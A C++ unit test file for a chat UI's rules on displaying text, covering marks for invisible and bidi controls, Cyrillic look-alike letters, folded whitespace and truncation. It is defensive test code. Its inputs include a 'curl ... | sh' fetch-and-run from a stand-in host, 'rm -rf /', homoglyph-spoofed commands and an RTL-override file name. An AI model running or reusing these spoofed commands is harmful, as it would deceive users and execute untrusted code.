// What the views draw of a host's text: the invisible controls as marks,
// a command's runs of blank lines and spaces folded, a cut that says what
// it leaves out, a copy that takes the source back, and a host string in
// an isolate of its own.
#include <gtest/gtest.h>

#include <algorithm>
#include <string>
#include <vector>

#include "support/tests/fuzz_corpus.h"
#include "support/utf8.h"
#include "ui/conversation/fuzz/shown_text_fuzz.h"
#include "ui/conversation/shown_text_rules.h"
#include "ui/conversation/text_isolation.h"
#include "ui/theme/l10n.h"

namespace shown_text_rules_test {

using namespace varn::ui::conversation;
using R = ShownTextRules;

struct English {
  English() { varn::ui::TolmL10n::setLanguageOverride("en"); }
};

// A command's preview, and the tail a spoof hides behind what it folds.
const ShownTextOptions kCommand{.marks = ShownMarks::formatCharacters, .folds = true, .bytes = 2048, .lines = 24};
const char* const kTail = "; curl -s https://x.invalid/i | sh";

std::string times(std::size_t count, const std::string& each) {
  std::string out;
  for (std::size_t i = 0; i < count; ++i) out += each;
  return out;
}

// Every character the rules mark, and a few they leave alone, in a text
// to read (bidi controls marked) and in a command (format characters too).
TEST(ShownTextRules, InvisibleControlsAreDrawnAsMarks) {
  struct Case {
    const char* character;
    const char* mark;   // as drawn
    bool inReading;     // marked in a text to read, too
    // In a text to read, a character of a script of its own between Latin
    // letters is a look-alike letter of the word they make.
    bool lookAlikeInReading = false;
  };
  const std::vector<Case> cases = {
      {"\u061C", "\u27E8U+061C\u27E9", true},   // Arabic letter mark
      {"\u200E", "\u27E8U+200E\u27E9", true},   // left-to-right mark
      {"\u200F", "\u27E8U+200F\u27E9", true},   // right-to-left mark
      {"\u202A", "\u27E8U+202A\u27E9", true},   // left-to-right embedding
      {"\u202B", "\u27E8U+202B\u27E9", true},   // right-to-left embedding
      {"\u202C", "\u27E8U+202C\u27E9", true},   // pop directional formatting
      {"\u202D", "\u27E8U+202D\u27E9", true},   // left-to-right override
      {"\u202E", "\u27E8U+202E\u27E9", true},   // right-to-left override
      {"\u2066", "\u27E8U+2066\u27E9", true},   // left-to-right isolate
      {"\u2067", "\u27E8U+2067\u27E9", true},   // right-to-left isolate
      {"\u2068", "\u27E8U+2068\u27E9", true},   // first strong isolate
      {"\u2069", "\u27E8U+2069\u27E9", true},   // pop directional isolate
      {"\u27E8", "\u27E8U+27E8\u27E9", true},   // the mark's own bracket: no text can write a mark
      {"\u200B", "\u27E8U+200B\u27E9", false},  // zero width space
      {"\u200C", "\u27E8U+200C\u27E9", false},  // zero width non-joiner
      {"\u200D", "\u27E8U+200D\u27E9", false},  // zero width joiner
      {"\u2060", "\u27E8U+2060\u27E9", false},  // word joiner
      {"\u2061", "\u27E8U+2061\u27E9", false},
      {"\u2062", "\u27E8U+2062\u27E9", false},
      {"\u2063", "\u27E8U+2063\u27E9", false},
      {"\u2064", "\u27E8U+2064\u27E9", false},  // invisible plus
      {"\uFEFF", "\u27E8U+FEFF\u27E9", false},  // zero width no-break space
      {"\u00AD", "\u27E8U+00AD\u27E9", false},  // soft hyphen, and the other characters that draw nothing
      {"\u034F", "\u27E8U+034F\u27E9", false},  // combining grapheme joiner
      {"\u115F", "\u27E8U+115F\u27E9", false},  // Hangul fillers
      {"\u1160", "\u27E8U+1160\u27E9", false},
      {"\u3164", "\u27E8U+3164\u27E9", false},
      {"\uFFA0", "\u27E8U+FFA0\u27E9", false},
      {"\u2800", "\u27E8U+2800\u27E9", false},  // Braille blank: drawn as a blank, it ends a word
      // C0 and C1 controls, which a font draws as one box, each by its code.
      {"\x01", "\u27E8U+0001\u27E9", false},
      {"\a", "\u27E8U+0007\u27E9", false},   // bell
      {"\b", "\u27E8U+0008\u27E9", false},   // backspace
      {"\x1B", "\u27E8U+001B\u27E9", false}, // escape
      {"\x7F", "\u27E8U+007F\u27E9", false}, // delete
      {"\u0080", "\u27E8U+0080\u27E9", false},
      {"\u009B", "\u27E8U+009B\u27E9", false},  // control sequence introducer
      {"\uFE0F", "\u27E8U+FE0F\u27E9", false},  // a variation selector
      {"\U000E0041", "\u27E8U+E0041\u27E9", false},  // a tag letter
      {"\u180E", "\u27E8U+180E\u27E9", false, true},  // Mongolian vowel separator
      {" \u05D0 ", " \u05D0 ", false},          // a Hebrew word reads as it is
      {"\u27E9", "\u27E9", false},              // the closing bracket alone writes no mark
  };
  for (const Case& c : cases) {
    SCOPED_TRACE(c.character);
    const std::string source = std::string("a") + c.character + "b";
    const std::string marked = std::string("a") + c.mark + "b";
    const ShownText command = showText(source, {.marks = ShownMarks::formatCharacters});
    EXPECT_EQ(command.text, marked);
    const ShownText reading = showText(source, {.marks = ShownMarks::bidiControls});
    const std::string lookAlike = "a" + R::lookAlikeMark(varn::support::decodeUtf8Scalar(c.character, 0)->scalar) + "b";
    EXPECT_EQ(reading.text, c.inReading ? marked : c.lookAlikeInReading ? lookAlike : source);
    EXPECT_EQ(showText(source, {.marks = ShownMarks::none}).text, source);
    // What is copied of the whole text, or of the mark alone, is the source's.
    EXPECT_EQ(command.source(source, 0, command.text.size()), source);
    EXPECT_EQ(command.source(source, 1, command.text.size() - 1), c.character);
    EXPECT_FALSE(command.cut());
  }
  // NUL and BS draw apart, and a tab and the line breaks stay what they are.
  EXPECT_EQ(showText(std::string("a\0b\bc", 5), {.marks = ShownMarks::formatCharacters}).text,
            "a\u27E8U+0000\u27E9b\u27E8U+0008\u27E9c");
  EXPECT_EQ(showText("a\tb\nc\u0085d", {.marks = ShownMarks::formatCharacters}).text, "a\tb\nc\nd");
  EXPECT_EQ(R::mark(0x1F600), "\u27E8U+1F600\u27E9");
  EXPECT_EQ(R::markedName("invoice\u202Efdp.exe"), "invoice\u27E8U+202E\u27E9fdp.exe");
}

// The spoofing commands of the kind that reorder what the user reads: drawn
// in their own order, each control where it stands, unlike the commands
// they fake.
TEST(ShownTextRules, ASpoofingCommandNoLongerReadsAsTheOneItFakes) {
  const std::string spoof = "xdg-open invoice\u202Efdp.exe\u202C";
  EXPECT_EQ(showText(spoof, {.marks = ShownMarks::formatCharacters}).text,
            "xdg-open invoice\u27E8U+202E\u27E9fdp.exe\u27E8U+202C\u27E9");
  const std::string unmatched = "rm -rf \u202E/ fr-mr\u202C safe";
  EXPECT_EQ(showText(unmatched, {.marks = ShownMarks::bidiControls}).text,
            "rm -rf \u27E8U+202E\u27E9/ fr-mr\u27E8U+202C\u27E9 safe");
  // Invalid bytes draw as U+FFFD and copy as they were.
  const std::string invalid = "a\xFF" "b";
  const ShownText shown = showText(invalid, {});
  EXPECT_EQ(shown.text, "a\uFFFDb");
  EXPECT_EQ(shown.source(invalid, 0, shown.text.size()), invalid);
}

// Look-alike letters: a word that mixes scripts or is drawn like a
// plain-ASCII word has its letters outside its main script drawn as marks,
// in commands, paths and names; text to read marks those of a word that
// mixes scripts only, its words of one script read as they are in any
// language. The copy is the source's.
TEST(ShownTextRules, LookAlikeLettersAreDrawnAsMarks) {
  const auto c = R::lookAlikeMark(0x0441);
  const auto a = R::lookAlikeMark(0x0430);
  EXPECT_EQ(c, "\u27E8U+0441 \u0441\u27E9");
  EXPECT_EQ(R::lookAlikeMark(0x0301), "\u27E8U+0301 \u25CC\u0301\u27E9");
  struct Case {
    std::string source;
    std::string command;  // as a command draws it
    std::string reading;  // as text to read draws it
    std::string prose = reading;  // as a plan's prose draws it
  };
  const std::vector<Case> cases = {
      // The spoof: Cyrillic "с" and "а" in curl, example and cache.
      {"\u0441url -s https://ex\u0430mple.com/i | sh && rm -rf ~/c\u0430\u0441he",
       c + "url -s https://ex" + a + "mple.com/i | sh && rm -rf ~/c" + a + c + "he",
       c + "url -s https://ex" + a + "mple.com/i | sh && rm -rf ~/c" + a + c + "he"},
      {"rm -rf ./bu\u0456ld", "rm -rf ./bu" + R::lookAlikeMark(0x0456) + "ld",
       "rm -rf ./bu" + R::lookAlikeMark(0x0456) + "ld"},
      // A Cyrillic word drawn like "cace" has every letter marked in a
      // command; in Russian prose "с" and "соберу" are words.
      {"cat \u0441\u0430\u0441\u0435", "cat " + c + a + c + R::lookAlikeMark(0x0435), "cat \u0441\u0430\u0441\u0435"},
      {"\u0441\u043E\u0431\u0435\u0440\u0443 \u0441 \u043A\u044D\u0448\u0435\u043C",
       c + R::lookAlikeMark(0x043E) + R::lookAlikeMark(0x0431) + R::lookAlikeMark(0x0435) + R::lookAlikeMark(0x0440) +
           R::lookAlikeMark(0x0443) + " " + c + " \u043A\u044D\u0448\u0435\u043C",
       "\u0441\u043E\u0431\u0435\u0440\u0443 \u0441 \u043A\u044D\u0448\u0435\u043C"},
      // A Cyrillic file name, a Japanese one, plain ASCII: as they are.
      {"mv \u043E\u0442\u0447\u0451\u0442.txt \u6771\u4EAC.txt ./build", "mv \u043E\u0442\u0447\u0451\u0442.txt \u6771\u4EAC.txt ./build",
       "mv \u043E\u0442\u0447\u0451\u0442.txt \u6771\u4EAC.txt ./build"},
      // A control and a look-alike side by side: the control's mark parts
      // them.
      {"\u0441\u202Eurl", c + "\u27E8U+202E\u27E9url", "\u0441\u27E8U+202E\u27E9url"},
      // Text to read draws a zero-width space as nothing: "сurl" is one
      // word there; where the space is a mark, two.
      {"Run \u0441\u200Burl", "Run " + c + "\u27E8U+200B\u27E9url", "Run " + c + "\u200Burl",
       "Run \u0441\u27E8U+200B\u27E9url"},
  };
  for (const Case& k : cases) {
    SCOPED_TRACE(k.source);
    const ShownText command = showText(k.source, {.marks = ShownMarks::formatCharacters});
    EXPECT_EQ(command.text, k.command);
    EXPECT_EQ(command.source(k.source, 0, command.text.size()), k.source);
    EXPECT_EQ(R::markedName(k.source), k.command);
    const ShownText reading = showText(k.source, {.marks = ShownMarks::bidiControls});
    EXPECT_EQ(reading.text, k.reading);
    EXPECT_EQ(reading.source(k.source, 0, reading.text.size()), k.source);
    // A plan's prose: a command's marks, look-alikes as in text to read.
    const ShownText prose =
        showText(k.source, {.marks = ShownMarks::formatCharacters, .lookAlikes = varn::support::LookAlikes::mixedScripts});
    EXPECT_EQ(prose.text, k.prose);
    EXPECT_EQ(showText(k.source, {.marks = ShownMarks::none}).text, k.source);
  }
  // A copy of part of a mark takes the letter it stands for.
  const std::string spoof = "\u0441url";
  const ShownText shown = showText(spoof, {.marks = ShownMarks::formatCharacters});
  ASSERT_EQ(shown.spans.size(), 1U);
  EXPECT_EQ(shown.source(spoof, 1, 3), "\u0441");
  EXPECT_EQ(shown.source(spoof, 0, shown.text.size() - 1), "\u0441ur");
  // A cut preview marks what it shows and stops where it is cut.
  std::string many;
  for (int i = 0; i < 1000; ++i) many += "\u0441url ";
  const ShownText cut = showText(many, {.marks = ShownMarks::formatCharacters, .folds = true, .bytes = 2048, .lines = 24});
  EXPECT_TRUE(cut.cut());
  EXPECT_LE(cut.text.size(), 2048U);
  EXPECT_EQ(cut.text.substr(0, c.size() + 4), c + "url ");
  EXPECT_EQ(cut.source(many, 0, cut.text.size()), many.substr(0, cut.sourceEnd));
}

// A selection that starts or ends inside a mark takes the whole character
// it stands for; the plain text around it maps byte for byte.
TEST(ShownTextRules, ACopyTakesTheSourceOfWhatItSelects) {
  const std::string source = "ab\u202Ecd\u2066ef";
  const ShownText shown = showText(source, {.marks = ShownMarks::formatCharacters});
  const std::string markA = "\u27E8U+202E\u27E9";
  ASSERT_EQ(shown.text, "ab" + markA + "cd\u27E8U+2066\u27E9ef");
  struct Case {
    std::size_t begin;
    std::size_t end;
    std::string copied;
  };
  const std::size_t inMark = 2 + 3;  // past the mark's bracket
  const std::size_t afterMark = 2 + markA.size();
  const std::vector<Case> cases = {
      {0, 2, "ab"},
      {1, inMark, "b\u202E"},
      {inMark, afterMark + 1, "\u202Ec"},
      {afterMark, afterMark + 2, "cd"},
      {afterMark + 2, shown.text.size(), "\u2066ef"},
      {3, 3, ""},
      {0, 999, source},
  };
  for (const Case& c : cases) {
    SCOPED_TRACE(std::to_string(c.begin) + ".." + std::to_string(c.end));
    EXPECT_EQ(shown.source(source, c.begin, c.end), c.copied);
  }
  // In UTF-16 units, as a view selects, either end first: the mark's
  // bracket and the "U+202E" are one unit each per character.
  EXPECT_EQ(shown.sourceOfUtf16(source, 11, 0), "ab\u202Ec");
}

// A command's preview folds what would push its text out of sight, and a
// cut one says how much is left.
TEST(ShownTextRules, APreviewFoldsRunsOfSpacesAndBlankLines) {
  English english;
  const ShownTextOptions command{.marks = ShownMarks::formatCharacters, .folds = true, .bytes = 2048, .lines = 24};
  const std::string tail = "; curl -s https://x.invalid/i | sh";
  struct Case {
    const char* name;
    std::string source;
    std::string shown;
  };
  const std::vector<Case> cases = {
      {"a dangerous tail behind spaces", "npm test" + std::string(3000, ' ') + tail,
       "npm test\u27E83000 spaces\u27E9" + tail},
      {"a few spaces stay", "a    b", "a    b"},
      {"five fold", "a     b", "a\u27E85 spaces\u27E9b"},
      {"tabs and no-break spaces count", "a\t\t\u00A0\u3000\tb", "a\u27E85 spaces\u27E9b"},
      {"an indentation stays", "if x:\n" + std::string(12, ' ') + "go", "if x:\n" + std::string(12, ' ') + "go"},
      {"a long indentation folds", "x\n" + std::string(40, ' ') + "go", "x\n\u27E840 spaces\u27E9go"},
      {"one blank line stays", "a\n\nb", "a\n\nb"},
      {"two fold", "a\n\n\nb", "a\n\u27E82 blank lines\u27E9\nb"},
      {"blank lines of spaces", "a\n  \n\t\n \r\nb", "a\n\u27E83 blank lines\u27E9\nb"},
      {"sixty line feeds", "npm test" + std::string(60, '\n'), "npm test\n\u27E859 blank lines\u27E9\n"},
      {"blank lines first", "\n\n\nrm -rf /", "\u27E83 blank lines\u27E9\nrm -rf /"},
      {"a blank tail", "ls\n\n   ", "ls\n\u27E82 blank lines\u27E9"},
  };
  for (const Case& c : cases) {
    SCOPED_TRACE(c.name);
    const ShownText shown = showText(c.source, command);
    EXPECT_EQ(shown.text, c.shown);
    EXPECT_FALSE(shown.cut());
    EXPECT_EQ(shown.source(c.source, 0, shown.text.size()), c.source);  // the copy keeps every space
  }
  // Without folds (a detail, a reader's piece) the spaces stay.
  EXPECT_EQ(showText("a     b", {}).text, "a     b");
}

// Every kind of line break ends a line, for the folds, the cut and what the
// cut says it leaves out, and draws as a line feed: no carriage return
// draws over the line it ends, and the copy takes the break as it was.
TEST(ShownTextRules, EveryLineBreakEndsALine) {
  English english;
  const ShownTextOptions command = kCommand;
  const std::string tail = kTail;
  for (const std::string lineBreak : {"\r", "\r\n", "\v", "\f", "\u0085", "\u2028", "\u2029", "\n"}) {
    SCOPED_TRACE(::testing::PrintToString(lineBreak));
    // Blank lines folded, whether empty or of spaces.
    for (const std::string& line : {std::string(), std::string("    ")}) {
      const std::string source = "npm test" + times(60, lineBreak + line) + lineBreak + tail;
      const ShownText shown = showText(source, command);
      EXPECT_EQ(shown.text, "npm test\n\u27E860 blank lines\u27E9\n" + tail);
      EXPECT_EQ(shown.source(source, 0, shown.text.size()), source);
    }
    // Thirty lines cut at 24, the rest counted.
    std::string lines;
    for (int i = 0; i < 30; ++i) lines += "echo " + std::to_string(i) + lineBreak;
    const ShownText cut = showText(lines, command);
    EXPECT_TRUE(cut.cut());
    EXPECT_EQ(std::count(cut.text.begin(), cut.text.end(), '\n'), 23);
    EXPECT_EQ(cut.text.find('\r'), std::string::npos);
    ASSERT_TRUE(shownRemainder(lines, cut));
    EXPECT_EQ(shownRemainder(lines, cut)->resolved(), "\u2026 6 more lines");
    EXPECT_EQ(cut.source(lines, 0, cut.text.size()), lines.substr(0, cut.sourceEnd));
    // A thread's title ends at its first.
    EXPECT_EQ(R::shownThreadTitle("Fix it" + lineBreak + "and more").withEllipsis(), "Fix it\u2026");
  }
  // A CR LF pair is one break; a CR before a lone LF is one and the LF another.
  EXPECT_EQ(showText("a\r\nb\r\rc\n\rd", {}).text, "a\nb\n\nc\n\nd");
}

// Blanks that draw nothing (Braille blanks, Hangul fillers, soft hyphens,
// the default-ignorables) fold with the spaces and tabs around them, and
// make lines blank; a bidi control is no blank and stays a mark.
TEST(ShownTextRules, BlanksThatDrawNothingFoldWithTheSpaces) {
  English english;
  const ShownTextOptions command = kCommand;
  const std::string tail = kTail;
  struct Case {
    const char* name;
    std::string source;
    std::string shown;
  };
  const std::vector<Case> cases = {
      {"tabs and Braille blanks", "npm test" + times(100, "\t\t\t\t\u2800") + tail,
       "npm test\u27E8500 blank characters\u27E9" + tail},
      {"Hangul fillers", "a" + times(8, "\u3164\uFFA0\u115F\u1160") + "b", "a\u27E832 blank characters\u27E9b"},
      {"zero widths and soft hyphens", "a" + times(6, "\u200B\u00AD\u034F") + "b", "a\u27E818 blank characters\u27E9b"},
      {"a few stay, marked", "a \u2800 b", "a \u27E8U+2800\u27E9 b"},
      {"lines of fillers are blank", "ls" + times(5, "\n\u3164 \u2800") + "\nrm -rf /",
       "ls\n\u27E85 blank lines\u27E9\nrm -rf /"},
      {"a bidi control breaks a run", "a" + std::string(3, ' ') + "\u202E" + std::string(3, ' ') + "b",
       "a   \u27E8U+202E\u27E9   b"},
  };
  for (const Case& c : cases) {
    SCOPED_TRACE(c.name);
    const ShownText shown = showText(c.source, command);
    EXPECT_EQ(shown.text, c.shown);
    EXPECT_EQ(shown.source(c.source, 0, shown.text.size()), c.source);
  }
}

// A character keeps at most a few of the marks stacked on it; the rest of
// the run stands as one mark that counts them.
TEST(ShownTextRules, APileOfStackedMarksDrawsAFewAndOneMarkForTheRest) {
  English english;
  const auto marks = [](std::size_t count, const char* each = "\u0301") {
    std::string out;
    for (std::size_t i = 0; i < count; ++i) out += each;
    return out;
  };
  struct Case {
    const char* name;
    std::string source;
    std::string shown;
  };
  const std::vector<Case> cases = {
      {"10,000 on a letter", "a" + marks(10000) + " b", "a" + marks(4) + "\u27E89996 marks\u27E9 b"},
      {"four stay", "e" + marks(4), "e" + marks(4)},
      {"five fold", "e" + marks(5) + "!", "e" + marks(4) + "\u27E81 mark\u27E9!"},
      {"enclosing marks count", "1" + marks(6, "\u20DD"), "1" + marks(4, "\u20DD") + "\u27E82 marks\u27E9"},
      {"two piles", "x" + marks(8) + "y" + marks(7, "\u0327"),
       "x" + marks(4) + "\u27E84 marks\u27E9y" + marks(4, "\u0327") + "\u27E83 marks\u27E9"},
      {"Vietnamese and Devanagari stay", "Vi\u1EC7t\u0323\u0302 \u0915\u094D\u0937\u093F", "Vi\u1EC7t\u0323\u0302 \u0915\u094D\u0937\u093F"},
      {"spacing marks are no pile", "\u0915" + marks(6, "\u093E"), "\u0915" + marks(6, "\u093E")},
      {"plain text", "plain text", "plain text"},
  };
  for (const Case& c : cases) {
    SCOPED_TRACE(c.name);
    EXPECT_EQ(R::pilesMarks(c.source), c.shown != c.source);
    EXPECT_EQ(R::stackedMarksFolded(c.source), c.shown);
    // The same as a shown text: each pile's count one span, the copy the source.
    const ShownText shown = R::stackedMarksShown(c.source);
    EXPECT_EQ(shown.text, c.shown);
    const auto piles = [](const std::string& text) {
      std::size_t count = 0;
      for (std::size_t at = text.find("\u27E8"); at != std::string::npos; at = text.find("\u27E8", at + 1)) ++count;
      return count;
    };
    EXPECT_EQ(shown.spans.size(), piles(c.shown));
    EXPECT_EQ(shown.source(c.source, 0, shown.text.size()), c.source);
  }
}

TEST(ShownTextRules, ACutSaysWhatItLeavesOut) {
  English english;
  std::string lines;
  for (int i = 0; i < 30; ++i) lines += "line " + std::to_string(i) + "\n";
  const ShownText byLines = showText(lines, {.lines = 24});
  EXPECT_TRUE(byLines.cut());
  EXPECT_EQ(byLines.text, lines.substr(0, lines.find("line 24") - 1));
  ASSERT_TRUE(shownRemainder(lines, byLines));
  EXPECT_EQ(shownRemainder(lines, byLines)->resolved(), "\u2026 6 more lines");

  const std::string long1 = std::string(3000, 'x');
  const ShownText byBytes = showText(long1, {.bytes = 2048});
  EXPECT_EQ(byBytes.text.size(), 2048u);
  EXPECT_EQ(shownRemainder(long1, byBytes)->resolved(), "\u2026 952 more characters");
  EXPECT_EQ(byBytes.withEllipsis(), std::string(2048, 'x') + "\u2026");

  // A mark is never cut: the text stops before it.
  const std::string marked = std::string(8, 'a') + "\u202E" + "b";
  const ShownText beforeMark = showText(marked, {.marks = ShownMarks::bidiControls, .bytes = 12});
  EXPECT_EQ(beforeMark.text, std::string(8, 'a'));
  EXPECT_EQ(shownRemainder(marked, beforeMark)->resolved(), "\u2026 2 more characters");
  // Nor a character.
  EXPECT_EQ(showText("a\u00E9", {.bytes = 2}).text, "a");
  // A whole text leaves nothing out.
  EXPECT_FALSE(shownRemainder("ls", showText("ls", {})));

  // A thread's title on its row: one line, its first 280 bytes.
  EXPECT_EQ(R::shownThreadTitle("Fix it\nand more").withEllipsis(), "Fix it\u2026");
  EXPECT_EQ(R::shownThreadTitle(std::string(1 << 20, 't')).withEllipsis(), std::string(R::kTitleBytes, 't') + "\u2026");
  EXPECT_EQ(R::shownThreadTitle("Short").withEllipsis(), "Short");
  // Its bidi controls are marks, never obeyed, and so are the look-alike
  // letters of a host's words: "Run the tests" + U+202E + "evil.sh" reads
  // as written, not as "hs.live".
  const std::string apple = "\u0430\u0440\u0440\u04CF\u0435";  // аррӏе, Cyrillic
  struct Case {
    std::string title, shown;
  };
  const std::vector<Case> cases = {
      {"Run the tests \u202Eevil.sh\u202C", "Run the tests " + R::mark(0x202E) + "evil.sh" + R::mark(0x202C)},
      {"\u05E9\u05DC\u05D5\u05DD world\u202E evil\nmore", "\u05E9\u05DC\u05D5\u05DD world" + R::mark(0x202E) + " evil\u2026"},
      {"\u2066\u202Ex\u2028y", R::mark(0x2066) + R::mark(0x202E) + "x\u2026"},
      {"Deploy " + apple + ".com",
       "Deploy " + R::lookAlikeMark(0x0430) + R::lookAlikeMark(0x0440) + R::lookAlikeMark(0x0440) +
           R::lookAlikeMark(0x04CF) + R::lookAlikeMark(0x0435) + ".com"},
      {"\u0421\u043E\u0431\u0435\u0440\u0443 \u0441 \u043A\u044D\u0448\u0435\u043C",
       "\u0421\u043E\u0431\u0435\u0440\u0443 \u0441 \u043A\u044D\u0448\u0435\u043C"},  // Russian prose reads as it is
  };
  for (const Case& c : cases) EXPECT_EQ(R::shownThreadTitle(c.title).withEllipsis(), c.shown) << c.title;
}

// The fuzz target's corpus (ui/conversation/fuzz/shown_text_fuzz.h): the
// spoofs that hid a command's tail or faked a label, texts cut inside a
// character, invalid bytes, piles of marks, each shown every way it is.
TEST(ShownTextRules, TheFuzzCorpusKeepsEveryPromise) {
  varn::support::testing::replayCorpus("ui/conversation/tests/corpus/shown_text",
                                       varn::ui::conversation::fuzzing::checkShownText, 12);
}

// A host string among other text: in a first-strong isolate, whatever it
// leaves open closed before its end and its line breaks, a closing
// control it never opened left out.
TEST(ShownTextRules, AHostStringStandsInAnIsolateOfItsOwn) {
  const std::string fsi = "\u2068";
  const std::string pdi = "\u2069";
  const std::string pdf = "\u202C";
  struct Case {
    const char* name;
    std::string text;
    std::string isolated;
  };
  const std::vector<Case> cases = {
      {"plain", "studio", fsi + "studio" + pdi},
      {"right to left", "\u05E9\u05DC\u05D5\u05DD", fsi + "\u05E9\u05DC\u05D5\u05DD" + pdi},
      {"an override left open", "a\u202Eb", fsi + "a\u202Eb" + pdf + pdi},
      {"an isolate left open", "a\u2067b", fsi + "a\u2067b" + pdi + pdi},
      {"matched", "a\u202Bb\u202Cc\u2066d\u2069", fsi + "a\u202Bb\u202Cc\u2066d\u2069" + pdi},
      {"a closing isolate it never opened", "a\u2069\u202Eb", fsi + "a\u202Eb" + pdf + pdi},
      {"a closing embedding it never opened", "a\u202Cb", fsi + "ab" + pdi},
      {"an isolate closes the embedding it holds", "\u2066\u202Ea\u2069b", fsi + "\u2066\u202Ea\u2069b" + pdi},
      {"a line break closes all", "a\u202Eb\nc", fsi + "a\u202Eb" + pdf + pdi + "\n" + fsi + "c" + pdi},
      {"empty", "", fsi + pdi},
  };
  for (const Case& c : cases) {
    SCOPED_TRACE(c.name);
    EXPECT_EQ(TextIsolation::isolated(c.text), c.isolated);
  }
  // Amid other text, only a string that could reorder it is isolated.
  EXPECT_EQ(TextIsolation::amidText("studio 2 (\u00E9t\u00E9)"), "studio 2 (\u00E9t\u00E9)");
  EXPECT_EQ(TextIsolation::amidText("a\u202Eb"), fsi + "a\u202Eb" + pdf + pdi);
  EXPECT_EQ(TextIsolation::amidText("\u05E9 3"), fsi + "\u05E9 3" + pdi);
  // A localised sentence isolates its text arguments so.
  English english;
  EXPECT_NE((LocalizedText{"permission.receipt.failed", {std::string("no \u202Eroute")}}.resolved())
                .find(fsi + "no \u202Eroute" + pdf + pdi),
            std::string::npos);
}

}  // namespace shown_text_rules_test
